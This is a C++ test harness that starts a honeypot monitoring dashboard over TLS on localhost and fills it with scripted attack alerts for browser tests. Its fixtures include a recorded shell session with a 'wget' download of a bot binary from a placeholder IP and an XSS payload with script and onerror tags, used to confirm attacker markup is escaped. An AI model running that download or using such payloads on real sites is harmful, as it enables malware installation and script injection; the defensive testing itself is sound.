// The real dashboard server with a scripted feed, for the browser test and the screenshot.
//   dashboard_test_server [--alerts N] [--pass PASSWORD] [--history-days N]
// With --history-days, N days of generated logs up to today and the history index over them.
// Makes a temporary application directory (settings with web_user "admin"), fills the
// monitoring state with N alerts, serves TLS on a free 127.0.0.1 port, prints
// "PORT <n>" and serves until its standard input closes or it gets SIGTERM/SIGINT.
#include "core/alert_record.h"
#include "core/app_files.h"
#include "core/shared_state.h"
#include "dashboard/server.h"
#include "history/index.h"
#include "history/month_logs.h"

#include <atomic>
#include <csignal>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iostream>
#include <string>
#include <thread>

namespace {

// Set by the signal handler and by the stdin watcher thread, and polled through the pointer given
// to server.run. It is atomic because it is written from outside the serving thread.
std::atomic<bool> stop_requested{false};

void on_signal(int) { stop_requested = true; }

vantrel::AlertRecord scripted_alert(int i) {
    struct Kind {
        const char* severity;
        const char* threat;
        const char* ip;
        const char* port;
        const char* location;
        const char* fw;
        const char* payload;
    };
    static const Kind kinds[] = {
        {"HIGH", "SSH Brute-Force", "203.0.113.", "22", "City: Montr\xC3\xA9" "al, Canada\nISP: Northwind Transit",
         "[AUTO-BLOCKED]", "SSH-2.0-libssh_0.9.6"},
        {"MEDIUM", "Web App Attack / Scan", "198.51.100.", "80", "City: Lyon, France\nISP: Example Hosting",
         "[AUTO-BLOCKED]", "GET /wp-login.php HTTP/1.1"},
        {"CRITICAL", "SOC Manual Firewall Blacklist", "192.0.2.", "0", "City: Unknown, Unknown\nISP: Unknown",
         "[AUTO-BLOCKED]", "[Empty Connection]"},
        {"LOW (Internal Test)", "Web App Attack / Scan", "192.168.1.", "8080",
         "City: Local Loopback\nISP: Localhost / Private LAN", "[NOT BLOCKED]", "GET / HTTP/1.0"},
        {"MEDIUM HIGH", "Decoy Port Probe (9200)", "203.0.113.", "9200", "City: Oslo, Norway\nISP: Fjord Net\nAS64500",
         "[AUTO-BLOCKED]", "{\"query\": {\"match_all\": {}}}"},
    };
    // Alerts cycle through the five kinds. Numbering starts at 1, so the first alert uses the
    // second kind.
    const Kind& k = kinds[i % 5];
    vantrel::AlertRecord a;
    // Alerts are seven seconds apart from 11:00:00. For example, i = 1 gives 39607 s, printed
    // "11:00:07 AM", and i = 515 gives 43205 s, hour 12, printed "12:00:05 PM".
    const int seconds = 11 * 3600 + i * 7;
    char ts[64];
    std::snprintf(ts, sizeof ts, "14-05-2025 @ %02d:%02d:%02d %s EST", (seconds / 3600 - 1) % 12 + 1,
                  seconds / 60 % 60, seconds % 60, seconds / 3600 >= 12 ? "PM" : "AM");
    a.timestamp = ts;
    a.severity = k.severity;
    a.threat_type = k.threat;
    // The last octet runs from 1 to 250, so addresses repeat every 250 alerts and never end in 0
    // or above 250.
    a.src_ip = std::string(k.ip) + std::to_string(i % 250 + 1);
    a.target_port = k.port;
    a.location_text = k.location;
    a.fw_status = k.fw;
    // The unblocked kind gets the internal-test text, the kind with port "0" gets the
    // manual-blacklist text, and every other kind names its decoy port.
    a.recommendation = std::string(k.fw) == "[NOT BLOCKED]"
                           ? "No action required. Internal test connection."
                           : (std::string(k.port) == "0"
                                  ? "IP manually blacklisted in Windows Firewall by SOC Operator."
                                  : "IP auto-blocked in Windows Firewall. Decoy port " + std::string(k.port) + ".");
    a.payload = k.payload;
    return a;
}

} // namespace

int main(int argc, char** argv) {
    int alerts = 0;
    std::string pass = "vantrel-test";
    int history_days = 0;
    std::string recording; // a shell session's recording under sessions/ by this name
    // Options are read in name-value pairs. Unknown names are skipped together with their value,
    // and a name given last without a value is ignored.
    for (int i = 1; i + 1 < argc; i += 2) {
        const std::string opt = argv[i];
        if (opt == "--alerts") alerts = std::atoi(argv[i + 1]);
        else if (opt == "--pass") pass = argv[i + 1];
        else if (opt == "--history-days") history_days = std::atoi(argv[i + 1]);
        else if (opt == "--recording") recording = argv[i + 1];
    }

    // mkdtemp replaces the trailing XXXXXX in place, so the array must be writable. Exit code 2
    // tells a failed directory apart from a failed server start (1).
    char dir_template[] = "/tmp/vantrel-dashboard-XXXXXX";
    if (!mkdtemp(dir_template)) return 2;
    const std::filesystem::path dir = dir_template;
    vantrel::set_app_dir(dir);
    {
        // The inner block closes the stream, so the settings are flushed to disk before anything
        // below reads them.
        std::ofstream settings(vantrel::CONFIG_FILE(), std::ios::binary);
        settings << R"({"webhook_url": "", "web_user": "admin", "web_pass": ")" << pass << "\""
                 << (history_days > 0 ? R"(, "history_index": true})" : "}");
    }
    if (history_days > 0) {
        // Today's start in Eastern seconds: dividing and then multiplying by SECONDS_PER_DAY drops
        // the time of day.
        const auto today = vantrel::history::eastern_seconds_of(std::chrono::system_clock::now()) /
                           vantrel::history::SECONDS_PER_DAY * vantrel::history::SECONDS_PER_DAY;
        // Starts history_days - 1 days before today so the generated span ends today. For example,
        // 3 days starts two days back.
        vantrel::test::write_month(vantrel::LOG_DIR(),
                                   vantrel::history::civil_from_eastern_seconds(
                                       today - (history_days - 1) * vantrel::history::SECONDS_PER_DAY),
                                   history_days, static_cast<std::size_t>(history_days) * 500);
        vantrel::history::start_process_index(vantrel::test::alert_rules());
        // Waits for the index to finish before the server opens, so the first request already sees
        // the history.
        vantrel::history::process_index()->wait_idle();
    }

    if (!recording.empty()) {
        std::filesystem::create_directories(dir / "sessions");
        std::ofstream cast(dir / "sessions" / recording, std::ios::binary);
        cast << R"({"version": 2, "width": 80, "height": 24, "timestamp": 1747234800, "env": {"TERM": "xterm"}})" "\n"
             << R"([0.05, "o", "Linux web01 6.1.0-18-amd64 x86_64\r\n\r\nroot@web01:~# "])" "\n"
             << R"([0.4, "o", "uname -m; wget http://203.0.113.50/bot.x86"])" "\n"
             << R"([0.6, "o", "\r\nx86_64\r\n--2024-03-05 10:02:11--  http://203.0.113.50/bot.x86\r\nroot@web01:~# "])" "\n";
    }
    for (const int port : vantrel::DEFAULT_PORTS) vantrel::shared_state().add_active_port(port);
    for (int i = 1; i <= alerts; ++i) {
        vantrel::AlertRecord a = scripted_alert(i);
        // The third alert from the end carries markup. With fewer than three alerts none does,
        // since i never equals alerts - 2.
        if (i == alerts - 2) {
            // Markup from an attacker must stay characters on the page.
            a.payload = "<img src=x onerror=\"window.__injected=1\"><b>bold</b><script>window.__injected=2</script>";
        }
        vantrel::shared_state().append_alert(a);
        // Counts the alert for its source, as blocked only when fw_status contains [AUTO-BLOCKED].
        vantrel::shared_state().count_alert(a.src_ip, a.fw_status.find("[AUTO-BLOCKED]") != std::string::npos);
    }

    vantrel::DashboardServerOptions options;
    options.bind_address = "127.0.0.1";
    vantrel::DashboardServer server(options);
    // Port 0 leaves the choice of port to the server; the port actually used is read back with
    // port() below.
    if (!server.open(0)) {
        std::cerr << "dashboard_test_server: cannot start\n";
        return 1;
    }
    // Handlers are installed only once the server is open. They just set the atomic flag that run
    // checks.
    std::signal(SIGTERM, on_signal);
    std::signal(SIGINT, on_signal);
    // std::endl flushes, so a parent reading the pipe gets the port and the certificate path at
    // once.
    std::cout << "PORT " << server.port() << "\nCERT " << vantrel::path_utf8(vantrel::CERT_FILE()) << std::endl;

    // End when the parent closes our standard input, so a crashed test leaves nothing behind.
    std::thread([] {
        char c;
        while (std::cin.get(c)) {
        }
        stop_requested = true;
    }).detach();

    server.run(&stop_requested);
    std::error_code ec;
    // The error_code form keeps a failed removal from throwing at exit.
    std::filesystem::remove_all(dir, ec);
    return 0;
}
